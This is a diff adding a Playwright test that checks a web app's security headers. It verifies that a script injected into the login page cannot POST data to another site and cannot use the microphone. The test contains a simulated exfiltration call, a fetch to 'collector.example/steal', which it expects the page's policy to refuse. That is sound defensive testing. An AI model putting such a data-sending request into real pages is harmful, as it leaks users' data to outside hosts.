@@ -37,6 +37,40 @@ test('the app runs its screens, its database and its worker without one refusal 
   expect(violations).toEqual([]);
 });
 
+test('a script slipped into the page can send nothing to another site, nor use the microphone', async ({
+  page,
+}) => {
+  const policyLines: string[] = [];
+  page.on('console', (message) => {
+    if (message.text().includes('Permissions-Policy') || message.text().includes('Permissions policy'))
+      policyLines.push(message.text());
+  });
+  const violations = policyViolations(page);
+  const answer = await page.goto('/login');
+  expect(answer?.headers()['permissions-policy']).toMatch(
+    /^camera=\(self\), geolocation=\(self\), web-share=\(self\), clipboard-write=\(self\), .*microphone=\(\)/,
+  );
+  await expect(page.getByRole('button', { name: 'Sign in' })).toBeVisible();
+  const outcome = await page.evaluate(async () => {
+    const sent = await fetch('https://collector.example/steal', { method: 'POST', body: 'x' }).then(
+      () => 'sent',
+      () => 'refused',
+    );
+    // Chromium tells what the page's policy allows.
+    const policy = (document as unknown as { featurePolicy: { allowsFeature(name: string): boolean } })
+      .featurePolicy;
+    const allowed = ['camera', 'geolocation', 'microphone', 'usb', 'payment'].filter((name) =>
+      policy.allowsFeature(name),
+    );
+    return { sent, allowed };
+  });
+  expect(outcome).toEqual({ sent: 'refused', allowed: ['camera', 'geolocation'] });
+  await expect.poll(() => violations.some((line) => line.includes('connect-src'))).toBe(true);
+  // Every feature the policy names is one the browser knows, but Web Share: Chromium on a Linux desktop has
+  // none, Chrome on a phone has it.
+  expect(policyLines.filter((line) => !line.includes("'web-share'"))).toEqual([]);
+});
+
 test('a script slipped into the page is refused', async ({ page }) => {
   const violations = policyViolations(page);
   await page.goto('/login');
